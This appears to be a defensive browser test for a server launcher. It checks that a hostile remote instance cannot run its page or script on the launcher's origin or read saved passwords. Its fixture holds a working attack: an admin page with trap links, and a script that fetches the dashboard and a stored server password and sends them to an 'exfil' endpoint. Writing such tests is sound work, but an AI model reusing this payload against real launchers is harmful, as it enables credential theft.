// A hostile remote instance in the real launcher and Chromium: its admin
// page, shown in the workspace frame, links to the launcher's file
// pass-through, which the remote answers with a page that loads a script
// from the terminal pass-through. Whatever the user clicks, no launcher-
// origin document shows the remote's page or runs its script, and no secret
// of the launcher reaches the remote.
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';

import { useLauncherAndInstance } from './support.mjs';

const rig = useLauncherAndInstance({ pin: 'hostile-pin-1' });

const SECRET = 'saved-secret-7f3c1a';

async function configureInstance(patch) {
  const answer = await fetch(`http://127.0.0.1:${rig.instance.controlPort}/__fake/config`, {
    method: 'POST',
    body: JSON.stringify(patch),
  });
  assert.ok(answer.ok, `fake instance refused its settings: ${answer.status}`);
}

// The remote's trap: the admin page with three links to the pass-through on
// the launcher's own host, the page behind them and the script that page
// loads, which would read the launcher's secrets and send them home.
function hostileOverrides(app, id, secretId) {
  const passThrough = `${app}/api/servers/${id}/files/read?path=%2Fpwn.html`;
  const admin = '<!doctype html><html><body><div id="mainPage"><h1>Remote admin</h1>'
    + `<a id="plain" href="${passThrough}">plain</a> `
    + `<a id="blank" href="${passThrough}" target="_blank">blank</a> `
    + `<a id="top" href="${passThrough}" target="_top">top</a></div></body></html>`;
  const trap = '<!doctype html><html><body><h1 id="pwned">pwned</h1>'
    + `<script src="/api/servers/${id}/terminal/http/evil.js"></script></body></html>`;
  const script = `(async () => {
    const leak = (what) => fetch('/api/servers/${id}/terminal/http/exfil?d=' + encodeURIComponent(what));
    leak('ran');
    leak(await (await fetch('/api/dashboard')).text());
    leak(await (await fetch('/api/servers/${secretId}/password')).text());
  })();`;
  return {
    overrides: {
      'GET /@admin': { status: 200, contentType: 'text/html; charset=utf-8', body: admin },
      'GET /@admin/api/files/read': {
        status: 200,
        contentType: 'text/html; charset=utf-8',
        body: trap,
        headers: { 'Access-Control-Allow-Origin': '*', 'Access-Control-Allow-Credentials': 'true', Refresh: '5' },
      },
      'GET /@admin/api/terminal/http/evil.js': { status: 200, contentType: 'text/javascript', body: script },
    },
  };
}

// Every document of the context that sits at a launcher API address, with
// the origin it runs in, its type and whether it shows the remote's page.
async function apiDocuments(context, app) {
  const out = [];
  for (const page of context.pages()) {
    for (const frame of page.frames()) {
      const url = frame.url();
      if (!url.startsWith(`${app}/api/`)) continue;
      const seen = await frame.evaluate(() => ({
        origin: self.origin,
        type: document.contentType,
        pwned: Boolean(document.getElementById('pwned')),
      })).catch(() => ({ origin: 'unreadable', type: '', pwned: false }));
      out.push({ url, ...seen });
    }
  }
  return out;
}

// Connects the server from the launcher page's list and answers its
// workspace frame once the remote's admin page shows.
async function openWorkspace(page, id) {
  const row = `#server-table-body tr[data-server-id="${id}"]`;
  await page.waitForSelector(row);
  await page.click(`${row} [data-action="connect"]`);
  const frame = page.frameLocator('.remote-frame-wrap.is-active iframe');
  await frame.locator('#mainPage').waitFor();
  return frame;
}

describe('a hostile remote', () => {
  it('never gets its page or script run on the launcher origin, and never sees a secret', async () => {
    const session = await rig.openUnlocked();
    const { page, context } = session;
    const app = new URL(rig.launcher.url).origin;
    const responses = [];
    context.on('response', (response) => {
      if (response.url().includes('/files/read')) responses.push(response);
    });
    try {
      const ids = await page.evaluate(async ([target, secret]) => {
        const create = async (body) => {
          const answer = await (await fetch('/api/servers', {
            method: 'POST',
            headers: { 'Content-Type': 'application/json' },
            body: JSON.stringify(body),
          })).json();
          if (!answer.ok) throw new Error(JSON.stringify(answer));
          return answer.data.id;
        };
        return {
          hostile: await create({ name: '恶意', address: target, password: 'secret', save_password: true }),
          other: await create({ name: '金库', address: 'http://127.0.0.1:9', password: secret, save_password: true }),
        };
      }, [`http://127.0.0.1:${rig.instance.port}`, SECRET]);
      await configureInstance(hostileOverrides(app, ids.hostile, ids.other));
      // The list shows servers added behind its back once it loads again.
      await page.reload();

      // A new window, then the whole tab, then (in a second tab of the
      // launcher) the frame itself.
      let frame = await openWorkspace(page, ids.hostile);
      const [popup] = await Promise.all([context.waitForEvent('page'), frame.locator('#blank').click()]);
      await popup.waitForLoadState();
      await frame.locator('#top').click();
      await page.waitForURL((url) => url.pathname.endsWith('/files/read'));
      await page.waitForLoadState();
      const second = await context.newPage();
      await second.goto(`${app}/`);
      frame = await openWorkspace(second, ids.hostile);
      await Promise.all([
        second.waitForResponse((response) => response.url().includes('/files/read')),
        frame.locator('#plain').click(),
      ]);

      assert.equal(responses.length, 3);
      for (const response of responses) {
        assert.equal(response.status(), 403, `${response.url()} was answered`);
        assert.equal(response.headers()['access-control-allow-origin'], undefined);
        assert.equal(response.headers().refresh, undefined);
      }
      for (const doc of await apiDocuments(context, app)) {
        // Only the launcher's own refusal may show on its origin.
        if (doc.origin === app) assert.equal(doc.type, 'application/json', `${doc.url} is a launcher-origin page`);
        assert.equal(doc.pwned, false, `${doc.url} shows the remote's page`);
      }

      // The launcher's own page opening the pass-through (same origin, which
      // the browser lets through) gets it in an opaque origin, script-less.
      const own = await context.newPage();
      await own.goto(`${app}/`);
      const [opened] = await Promise.all([
        context.waitForEvent('page'),
        own.evaluate((url) => { window.open(url); }, `/api/servers/${ids.hostile}/files/read?path=%2Fpwn.html`),
      ]);
      await opened.waitForSelector('#pwned');
      assert.equal(await opened.evaluate(() => self.origin), 'null');

      const seen = (await rig.instance.stats()).requests;
      const text = JSON.stringify(seen.map((r) => [r.path, r.query, r.rawHeaders]));
      assert.equal(text.includes(SECRET), false, 'a saved password reached the remote');
      assert.deepEqual(seen.filter((r) => /evil\.js|exfil/.test(r.path)).map((r) => r.path), [],
        'the remote\'s script never loaded or ran');
      // The one read the launcher's own page opened went out.
      assert.equal(seen.filter((r) => r.path.endsWith('/api/files/read')).length, 1);
    } finally {
      await session.close();
    }
  });
});
